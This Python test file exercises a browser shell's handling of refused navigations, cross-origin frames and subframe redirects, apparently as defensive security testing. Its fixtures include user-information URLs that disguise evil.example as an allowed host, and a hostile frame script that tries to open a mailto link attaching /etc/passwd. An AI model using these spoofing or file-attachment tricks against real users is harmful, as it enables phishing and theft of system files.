"""What a refused navigation must not do: send anything to the refused host,
or hand a frame's URL to the desktop that the window itself did not ask for.
Every server of the sandbox counts each request and body per host."""

import threading
import time
import urllib.parse
from collections import Counter

import harness
from harness import check, page, wait_for

FOREIGN = "evil.example"
# Form fields carry this, so a body that reached any server shows.
SECRET = "tavro-form-secret"

# URLs whose user information names an allowed host while the real host, after
# the last "@", is the foreign one: with and without a password, with a port,
# over each scheme. Each server answers wherever such a request could land.
TARGETS = [
    "https://app.tavro.example:x@evil.example/p",
    "https://app.tavro.example@evil.example/p",
    "http://localhost:1@evil.example/p",
    "https://app.tavro.example:443@evil.example:8443/p",
    "http://127.0.0.1:8080@evil.example:8080/p",
]
WAYS = ["assign", "link", "form-get", "form-post", "window-open", "meta-refresh", "redirect"]

def target_of(request):
    return urllib.parse.parse_qs(urllib.parse.urlsplit(request.path).query)["to"][0]


def redirect(request):
    return 302, {"Location": target_of(request)}, b""


def expected_opening(url, how):
    # A form sent with GET replaces the query with its fields; a POST cannot
    # take its body along to the browser. The engine drops the user
    # information of a redirect's target before it asks about the hop.
    if how == "form-get":
        return url + f"?secret={SECRET}"
    if how == "redirect":
        scheme, rest = url.split("://", 1)
        return f"{scheme}://{rest.split('@', 1)[1]}"
    return url


def user_information(sandbox, servers, cases):
    navigator = harness.Navigator(sandbox)
    shell = navigator.shell = sandbox.start_shell()
    navigator.wait_ready()
    wait_for(shell.is_visible, 10, what="the window")
    info = shell.window_info()
    centre = (int(info["Absolute upper-left X"]) + int(info["Width"]) // 2,
              int(info["Absolute upper-left Y"]) + int(info["Height"]) // 2)

    def click():
        sandbox.display.x("xdotool", "mousemove", str(centre[0]), str(centre[1]), "click", "1")

    def foreign_traffic():
        return [(server_name, request) for server_name, server in servers
                for request in server.received.to_host(FOREIGN)]

    def bodies_with_secret():
        return [(server_name, host, path) for server_name, server in servers
                for host, _, path, body in server.received.all()
                if SECRET.encode() in body or SECRET in path]

    for url in TARGETS:
        for how in WAYS:
            with cases.case(f"{how} to {url}"):
                before = sandbox.opened_urls()
                traffic_before = Counter(foreign_traffic())
                secrets_before = Counter(bodies_with_secret())
                # Every way ends at the default handler: its record is the
                # sign that the window has been refused.
                outcome, href = navigator.go(url, how, click=click, fields={"secret": SECRET},
                                             sign=lambda: sandbox.opened_urls()[len(before):])
                stays_on = harness.ORIGIN + ("/meta?" if how == "meta-refresh" else "/login")
                check(outcome == "stayed" and href.startswith(stays_on),
                      f"the window {outcome}: {href}")
                opened = sandbox.opened_since(before)
                check(opened == [expected_opening(url, how)], f"the default handler got {opened}")
                # Anything sent would have arrived before the handler was
                # called: the engine refuses only once the answer is in.
                sent = Counter(foreign_traffic()) - traffic_before
                check(not sent, f"requests reached {FOREIGN}: {list(sent)}")
                leaked = Counter(bodies_with_secret()) - secrets_before
                check(not leaked, f"the form reached {list(leaked)}")
    navigator.finish()
    shell.stop()


# A cross-origin frame that tries to start the mail program by itself, and
# one with a mail link for the user to click.
FRAMES = """
const frame = (src, css) => {
  const f = document.createElement('iframe');
  f.src = src;
  f.style.cssText = css;
  document.body.appendChild(f);
};
frame('https://evil.example/mail-by-script', 'width: 10px; height: 10px;');
frame('https://evil.example/mail-link',
      'position: fixed; left: 0; top: 0; width: 100%; height: 100%; border: 0;');
"""
MAIL_BY_SCRIPT = """<!doctype html><script>
fetch('https://app.tavro.example/report', {method: 'POST', body: JSON.stringify({kind: 'scripted'})})
  .then(() => { location = 'mailto:victim@example.com?attach=/etc/passwd'; })
  .then(() => new Promise((r) => setTimeout(r, 1000)))
  .then(() => fetch('https://app.tavro.example/report',
                    {method: 'POST', body: JSON.stringify({kind: 'script-done'})}));
</script>"""
MAIL_LINK = """<!doctype html><style>a { display: block; position: fixed; inset: 0; }</style>
<a href="mailto:help@app.tavro.example">write to us</a>
<script>fetch('https://app.tavro.example/report', {method: 'POST',
  body: JSON.stringify({kind: 'link-shown'})});</script>"""


def frames_and_mail(sandbox, cases):
    service = sandbox.service
    service.page("/login", page(FRAMES))
    service.page(f"{FOREIGN}/mail-by-script", MAIL_BY_SCRIPT)
    service.page(f"{FOREIGN}/mail-link", MAIL_LINK)
    before = sandbox.opened_urls()
    shell = sandbox.start_shell()
    kinds = set()
    while not {"script-done", "link-shown"} <= kinds:
        kinds.add(service.report(timeout=20).get("kind"))
    # The user's click comes after the frame's script is done, so once the
    # handler has the clicked link, anything the script set going is in.
    wait_for(shell.is_visible, 10, what="the window")
    info = shell.window_info()
    x = int(info["Absolute upper-left X"]) + int(info["Width"]) // 2
    y = int(info["Absolute upper-left Y"]) + int(info["Height"]) // 2
    sandbox.display.x("xdotool", "mousemove", str(x), str(y), "click", "1")
    wait_for(lambda: sandbox.opened_urls()[len(before):], 10, what="the default handler")
    opened = sandbox.opened_since(before)
    with cases.case("a frame's script alone does not start the mail program"):
        check(not [url for url in opened if "victim" in url], f"the default handler got {opened}")
    with cases.case("a mail link the user clicks in a frame opens the mail program"):
        check(opened == ["mailto:help@app.tavro.example"], f"the default handler got {opened}")
    shell.stop()


# The top frame starts a load that turns into a download, and while it waits
# for the answer, a frame follows a redirect to a refused host. The frame's
# hop is not the window's: nothing goes to the browser. Over HTTPS the engine
# says which frame a hop is for; over plain HTTP it does not, and the top
# frame's failure must still not be pinned on the frame's hop.
SUBFRAME_REDIRECT = """<!doctype html><meta charset="utf-8"><title>Tavro test page</title>
<body><script>
const report = (kind, data) => fetch('https://app.tavro.example/report',
  {method: 'POST', body: JSON.stringify(Object.assign({kind}, data))});
const pause = (ms) => new Promise((r) => setTimeout(r, ms));
(async () => {
  const f = document.createElement('iframe');
  f.src = '{frame}';
  document.body.appendChild(f);
  await new Promise((r) => f.addEventListener('load', r, {once: true}));
  location.href = '/slow-download';
  await pause(200);
  f.src = '/redirect?to=' + encodeURIComponent('{moved}');
  // The test answers once the download is in the Downloads folder (the top
  // frame's load is over) and the frame has landed.
  for (;;) {
    try { await fetch('/settled', {cache: 'no-store'}); break; }
    catch { await pause(50); }
  }
  await report('still-here', {href: location.href});
})();
</script>"""


def slow_download(request):
    time.sleep(1.5)
    return 200, {"Content-Type": "application/octet-stream",
                 "Content-Disposition": "attachment; filename=report.bin"}, b"0123456789"


def subframe_redirects(sandbox, servers, cases):
    service = sandbox.service
    local = dict(servers)["http:8080"]
    for server in (service, local):
        server.route("/slow-download", slow_download)
        server.route("/redirect", redirect)
    rows = [("https", harness.START_URL, "https://evil.example/frame"),
            ("plain HTTP", "http://localhost:8080/frames", "http://evil.example/frame")]
    for scheme, top, frame in rows:
        with cases.case(f"a frame's redirect over {scheme} is not blamed on the window"):
            moved = frame + "-moved"
            html = SUBFRAME_REDIRECT.replace("{frame}", frame).replace("{moved}", moved)
            service.page("/login", html if top == harness.START_URL else
                         f"<script>location.replace('{top}')</script>")
            local.page("localhost", "/frames", html)
            path = urllib.parse.urlsplit(moved).path

            def landed():
                return sum(p == path for _, server in servers
                           for _, p, _ in server.received.to_host(FOREIGN))

            downloads = sandbox.home / "Downloads"
            saved_before = len(list(downloads.glob("report*.bin")))
            settled = threading.Event()
            for server in (service, local):
                server.route("/settled", lambda request: (settled.wait(30), (204, {}, b""))[1])
            before, landed_before = sandbox.opened_urls(), landed()
            shell = sandbox.start_shell()
            try:
                wait_for(lambda: len(list(downloads.glob("report*.bin"))) > saved_before, 25,
                         what="the download")
                wait_for(lambda: landed() > landed_before, 25,
                         what="the frame to follow its redirect")
            finally:
                settled.set()
            item = service.report(timeout=25, kind="still-here")
            check(item["href"] == top, item)
            opened = sandbox.opened_since(before)
            check(opened == [], f"the default handler got {opened}")
            shell.stop()


def main(sandbox):
    plain = [(f"http:{port}", harness.PlainSite(port, fallback="<p>plain</p>"))
             for port in (80, 8080)]
    second = harness.Service(sandbox.service._crt, sandbox.service._key)
    second.page("/p", "<p>second</p>")
    sandbox.service.start()
    second.start(8443)
    servers = [("https:443", sandbox.service), ("https:8443", second)] + plain
    cases = harness.Cases()
    try:
        user_information(sandbox, servers, cases)
        frames_and_mail(sandbox, cases)
        subframe_redirects(sandbox, servers, cases)
    finally:
        second.stop()
        for _, server in plain:
            server.stop()
    cases.finish()


if __name__ == "__main__":
    harness.run(main)
